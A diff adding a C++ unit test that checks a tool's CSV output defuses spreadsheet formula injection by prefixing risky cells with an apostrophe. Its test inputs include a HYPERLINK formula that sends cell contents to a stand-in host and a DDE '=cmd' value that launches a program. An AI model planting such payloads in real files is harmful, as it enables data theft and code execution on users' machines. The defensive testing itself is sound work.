@@ -1,5 +1,6 @@
 // The CSV of extract --sources: RFC 4180 quoting and UTF-8 text.
 #include "cli/sources_csv.h"
+#include "engine/common/csv_text.h"
 
 #include <gtest/gtest.h>
 
@@ -19,6 +20,30 @@ TEST(SourcesCsv, QuotesWhereNeededAndWritesUtf8) {
                                    "x@example.com,\"old\xC3\xA9, \"\"quoted\"\"\nname.txt\",2\r\n"
                                    "\xE2\x82\xAC\xC2\x81@example.com,archive.zip/member.txt,12\r\n");
     EXPECT_EQ(sourcesCsv({}), "address,first_found_in,count\r\n");
+}
+
+// A spreadsheet runs a cell that begins like a formula; file names and addresses are strangers' text.
+TEST(SourcesCsv, CellsThatLookLikeFormulasStayText) {
+    const std::pair<std::string_view, std::string_view> cases[] = {
+        {"=1+2", "'=1+2"},
+        {"+1", "'+1"},
+        {"-1", "'-1"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {"=HYPERLINK(\"http://x.example?\"&A1,\"click\").txt",
+         "\"'=HYPERLINK(\"\"http://x.example?\"\"&A1,\"\"click\"\").txt\""},
+        {"a=1-2", "a=1-2"},
+        {"", ""},
+    };
+    for (const auto& [field, written] : cases) {
+        std::string row;
+        appendCsvField(row, field);
+        EXPECT_EQ(row, written) << field;
+    }
+    const std::vector<AddressSource> sources = {{"-x@example.com", "=cmd|' /C calc'!A0.txt", 1}};
+    EXPECT_EQ(sourcesCsv(sources),
+              "address,first_found_in,count\r\n'-x@example.com,'=cmd|' /C calc'!A0.txt,1\r\n");
 }
 
 } // namespace
